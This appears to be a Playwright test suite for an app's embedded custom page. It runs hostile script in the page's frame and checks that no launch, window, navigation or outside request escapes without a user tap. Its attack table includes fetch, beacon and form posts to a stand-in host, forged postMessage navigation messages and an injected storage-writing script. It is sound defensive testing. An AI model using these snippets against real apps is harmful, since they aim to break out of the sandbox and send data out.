import type { Frame, Page } from 'playwright-core';

import { type AppSession, openApp } from './support/app';

/**
 * The About Prayer page's own script turned hostile: with no tap of the user's behind it (the
 * activation of the tap that opened the page has run out), whatever it does launches nothing,
 * opens no screen, loads nothing from outside and reaches no outside host. Every outside host
 * is answered or refused by the harness's routes, which list each request they refuse.
 */

const PAGE_ROUTE = '/custompage_1625302332_7e114e4437';
const DASHBOARD_ROUTE = '/dashboard_1619051167_036ba41edb';
const FOLDER = '/bundle/downloaded_assets/custompage_1625302332_7e114e4437/';
const PAGE_FILE = `${FOLDER}index.html`;
const SIBLING_FILE = `${FOLDER}prayers.html`;
const ERROR_PAGE = '/bundle/assets/error_page.html';
const OUTSIDE = 'https://outside.example/collect';
const FRAME = 'iframe[title="About Prayer"]';

/**
 * The simulated ad network never loads an ad; the app window's own launches (a new tab for a
 * web address, a followed link for the others) are written down, and not made.
 */
const INIT = `
globalThis.__adNetwork = { failLoads: true };
if (window === window.top) {
  window.__launched = [];
  window.open = function (url) { window.__launched.push(String(url)); return null; };
  HTMLAnchorElement.prototype.click = function () { window.__launched.push(this.href); };
}`;

async function pageFrame(page: Page): Promise<Frame> {
  const handle = await page.locator(FRAME).elementHandle();
  const frame = await handle?.contentFrame();
  if (!frame) throw new Error('the custom page has no frame');
  return frame;
}

const framePath = async (page: Page) => new URL((await pageFrame(page)).url()).pathname;

/**
 * Opens About Prayer from its tile and waits until the tap's activation has run out (about
 * five seconds in Chromium), so that nothing the page does next has a tap behind it.
 */
async function openPage(app: AppSession): Promise<Frame> {
  await app.page.getByLabel('About Prayer', { exact: true }).last().click();
  await app.page.waitForURL((url) => url.pathname === PAGE_ROUTE);
  await app.page.frameLocator(FRAME).locator('#link-gallery').waitFor();
  await app.page.waitForFunction(
    () =>
      !(navigator as Navigator & { userActivation?: { isActive: boolean } }).userActivation
        ?.isActive,
    undefined,
    { polling: 250, timeout: 15000 },
  );
  return pageFrame(app.page);
}

/** Runs `script` in the page's document; one that takes the document away ends the run. */
async function runInPage(frame: Frame, script: string): Promise<void> {
  await frame.evaluate(script).catch(() => undefined);
}

/** A message of the agent's kind, posted by the page's script itself. */
const forged = (message: Record<string, unknown>) =>
  `parent.postMessage(${JSON.stringify({ tag: 'orisella-page', ...message })}, '*');`;

/** A link the page makes and clicks by script. */
const clicked = (href: string) =>
  `(() => { const a = document.createElement('a'); a.href = ${JSON.stringify(href)};
     document.body.append(a); a.click(); })()`;

type Shown = 'the page' | 'the error page' | 'its sibling';
const PATHS: Record<Shown, string> = {
  'the page': PAGE_FILE,
  'the error page': ERROR_PAGE,
  'its sibling': SIBLING_FILE,
};

/** What the page's script tries, and which of the page's documents the frame shows after. */
const ATTACKS: readonly (readonly [string, string, Shown])[] = [
  ['clicks its web link', "document.getElementById('link-web').click()", 'the page'],
  ['clicks a mail link it made', clicked('mailto:someone@outside.example'), 'the page'],
  ['clicks a phone link it made', clicked('tel:+15550100'), 'the page'],
  ['opens a window', `window.open(${JSON.stringify(OUTSIDE)})`, 'the page'],
  ['clicks its link to About', "document.getElementById('link-about').click()", 'the page'],
  ['clicks its gallery link', "document.getElementById('link-gallery').click()", 'the page'],
  [
    'clicks a link to its own screen',
    clicked('zuzadera3://custompage_1625302332_7e114e4437'),
    'the page',
  ],
  [
    'posts messages of its own, claiming taps',
    [
      forged({ kind: 'navigate', id: 1, url: OUTSIDE, replayable: true, navigationType: 'click' }),
      forged({ kind: 'navigate', id: 2, url: 'zuzadera3://about', replayable: true }),
      forged({ kind: 'activated' }),
      forged({ kind: 'navigate', id: 3, url: 'mailto:a@outside.example', replayable: true }),
    ].join('\n'),
    'the page',
  ],
  [
    'sends 100 in-app links, by clicks and by messages',
    `for (let i = 0; i < 100; i++) {
       document.getElementById('link-about').click();
       ${forged({ kind: 'navigate', id: 9, url: 'zuzadera3://about', replayable: true })}
     }`,
    'the page',
  ],
  [
    'reports 40 pages shown',
    `for (let i = 0; i < 40; i++) {
       ${forged({ kind: 'shown', url: 'PAGE#' }).replace('PAGE#', `${FOLDER}prayers.html#`)}
     }`,
    'the page',
  ],
  [
    'moves its frame to an outside host',
    `location.href = ${JSON.stringify(OUTSIDE)}`,
    'the error page',
  ],
  [
    'moves its frame by a meta refresh',
    `(() => { const m = document.createElement('meta'); m.httpEquiv = 'refresh';
       m.content = '0;url=${OUTSIDE}'; document.head.append(m); })()`,
    'the error page',
  ],
  [
    'posts a form to an outside host',
    `(() => { const f = document.createElement('form'); f.method = 'post';
       f.action = ${JSON.stringify(OUTSIDE)}; document.body.append(f); f.submit(); })()`,
    'the error page',
  ],
  [
    'moves its frame to a data: document',
    "location.href = 'data:text/html,<p>elsewhere</p>'",
    'the error page',
  ],
  [
    'moves its frame to a blob: document',
    "location.href = URL.createObjectURL(new Blob(['<p>elsewhere</p>'], { type: 'text/html' }))",
    'the error page',
  ],
  ['moves its frame to a route of the app', "location.href = '/about'", 'the error page'],
  [
    'loads from outside: fetch, beacon, picture, script, style, frame',
    `fetch(${JSON.stringify(OUTSIDE)}).catch(() => {});
     navigator.sendBeacon(${JSON.stringify(OUTSIDE)}, 'x');
     for (const [tag, name] of [['img', 'src'], ['script', 'src'], ['iframe', 'src'], ['link', 'href']]) {
       const element = document.createElement(tag);
       if (tag === 'link') element.rel = 'stylesheet';
       element[name] = ${JSON.stringify(OUTSIDE)} + '/' + tag;
       document.body.append(element);
     }`,
    'the page',
  ],
  [
    'adds entries of its own to the history',
    "for (let i = 0; i < 5; i++) history.pushState(null, '', '#step' + i); location.hash = 'more';",
    'the page',
  ],
  // Within its folder the page may move, but without a tap it adds no step to go back through.
  ['clicks its sibling link', "document.getElementById('link-prayers').click()", 'its sibling'],
  ['moves its frame to its sibling', "location.href = 'prayers.html'", 'its sibling'],
];

describe('the About Prayer page, its script run with no tap behind it', () => {
  let app: AppSession;

  beforeEach(async () => {
    app = await openApp({ initScript: INIT });
  });
  afterEach(async () => {
    await app.close();
  });

  it.each(ATTACKS)(
    '%s: nothing leaves the page, and one back leaves the screen',
    async (_name, script, shown) => {
      const frame = await openPage(app);
      await runInPage(frame, script);
      // Give a late load, launch or opening the time to show itself.
      await app.page.waitForTimeout(1500);
      for (let i = 0; i < 40 && (await framePath(app.page)) !== PATHS[shown]; i++) {
        await app.page.waitForTimeout(100);
      }

      expect(new URL(app.page.url()).pathname).toBe(PAGE_ROUTE);
      expect(await framePath(app.page)).toBe(PATHS[shown]);
      expect(app.context.pages()).toHaveLength(1);
      expect(
        await app.page.evaluate(() => (window as { __launched?: string[] }).__launched),
      ).toEqual([]);
      expect(app.unexpectedRequests).toEqual([]);

      await app.page.getByLabel('Back', { exact: true }).filter({ visible: true }).click();
      await app.page.waitForURL((url) => url.pathname === DASHBOARD_ROUTE);
    },
  );
});

describe('the About Prayer page, moving its frame again and again', () => {
  let app: AppSession;

  beforeEach(async () => {
    app = await openApp({ initScript: INIT });
  });
  afterEach(async () => {
    await app.close();
  });

  it('leaves no step to go back through: one back leaves the screen', async () => {
    await openPage(app);
    for (const [target, path] of [
      ['prayers.html', SIBLING_FILE],
      ['index.html', PAGE_FILE],
      ['prayers.html', SIBLING_FILE],
    ] as const) {
      await runInPage(await pageFrame(app.page), `location.href = ${JSON.stringify(target)}`);
      for (let i = 0; i < 40 && (await framePath(app.page)) !== path; i++) {
        await app.page.waitForTimeout(100);
      }
      await app.page.waitForTimeout(500);
      expect(await framePath(app.page)).toBe(path);
    }
    await app.page.getByLabel('Back', { exact: true }).filter({ visible: true }).click();
    await app.page.waitForURL((url) => url.pathname === DASHBOARD_ROUTE);
  });
});

describe('the About Prayer page, covered by another screen', () => {
  let app: AppSession;

  beforeEach(async () => {
    app = await openApp({ initScript: INIT });
  });
  afterEach(async () => {
    await app.close();
  });

  it('asks for nothing, even with a fresh tap of the user behind it', async () => {
    const frame = await openPage(app);
    // The user taps the page (no link), then the app bar's About action, outside the page:
    // the app's window has the user's activation again.
    await app.page.frameLocator(FRAME).locator('h1').first().click();
    await app.page
      .getByRole('button', { name: 'About', exact: true })
      .filter({ visible: true })
      .first()
      .click();
    await app.page.waitForURL((url) => url.pathname === '/about');
    await runInPage(
      frame,
      "document.getElementById('link-gallery').click(); document.getElementById('link-web').click()",
    );
    await app.page.waitForTimeout(1500);
    expect(new URL(app.page.url()).pathname).toBe('/about');
    expect(await app.page.evaluate(() => (window as { __launched?: string[] }).__launched)).toEqual(
      [],
    );
    expect(app.unexpectedRequests).toEqual([]);
  });
});

describe('the About Prayer page, after another screen was opened and left', () => {
  let app: AppSession;

  beforeEach(async () => {
    app = await openApp({ initScript: INIT });
  });
  afterEach(async () => {
    await app.close();
  });

  it.each([
    ['moves its frame to its sibling', "location.href = 'prayers.html'", SIBLING_FILE],
    [
      'moves its frame to an outside host',
      `location.href = ${JSON.stringify(OUTSIDE)}`,
      ERROR_PAGE,
    ],
  ])('%s: one back still leaves the screen', async (_name, script, path) => {
    await openPage(app);
    // About over the page and back: the browser keeps About's entry ahead of the page's.
    await app.page
      .getByRole('button', { name: 'About', exact: true })
      .filter({ visible: true })
      .first()
      .click();
    await app.page.waitForURL((url) => url.pathname === '/about');
    await app.page.getByLabel('Back', { exact: true }).filter({ visible: true }).click();
    await app.page.waitForURL((url) => url.pathname === PAGE_ROUTE);
    await app.page.frameLocator(FRAME).locator('#link-gallery').waitFor();
    await runInPage(await pageFrame(app.page), script);
    for (let i = 0; i < 40 && (await framePath(app.page)) !== path; i++) {
      await app.page.waitForTimeout(100);
    }
    await app.page.waitForTimeout(1000);
    expect(await framePath(app.page)).toBe(path);
    expect(app.unexpectedRequests).toEqual([]);
    await app.page.getByLabel('Back', { exact: true }).filter({ visible: true }).click();
    await app.page.waitForURL((url) => url.pathname === DASHBOARD_ROUTE);
  });
});

describe("the page's files opened on their own", () => {
  let app: AppSession;

  afterEach(async () => {
    await app.close();
  });

  it.each([
    ['the page', PAGE_FILE, PAGE_ROUTE],
    ['its sibling', SIBLING_FILE, PAGE_ROUTE],
    ['the error page', ERROR_PAGE, DASHBOARD_ROUTE],
  ])('%s leaves for its screen before any of its script runs', async (_name, file, route) => {
    const written: string[] = [];
    app = await openApp({
      initScript: INIT,
      path: file,
      waitForTakeover: false,
      beforeLoad: async (page) => {
        // The file with a script of its folder that would write the app's storage.
        await page.route(`**${file}`, async (served) => {
          const response = await served.fetch();
          const body = (await response.text()).replace(
            '</head>',
            `<script src="${FOLDER}takeover.js"></script></head>`,
          );
          await served.fulfill({ response, body });
        });
        await page.route(`**${FOLDER}takeover.js`, async (served) => {
          written.push(served.request().url());
          await served.fulfill({
            contentType: 'text/javascript',
            body: "localStorage.setItem('taken', '1'); sessionStorage.setItem('app-shell-errors', '[]');",
          });
        });
      },
    });
    await app.page.waitForURL((url) => url.pathname === route);
    expect(written).toEqual([]);
    const storage = await app.page.evaluate(() => [
      localStorage.getItem('taken'),
      sessionStorage.getItem('app-shell-errors'),
    ]);
    expect(storage).toEqual([null, null]);
    expect(app.unexpectedRequests).toEqual([]);
  });
});
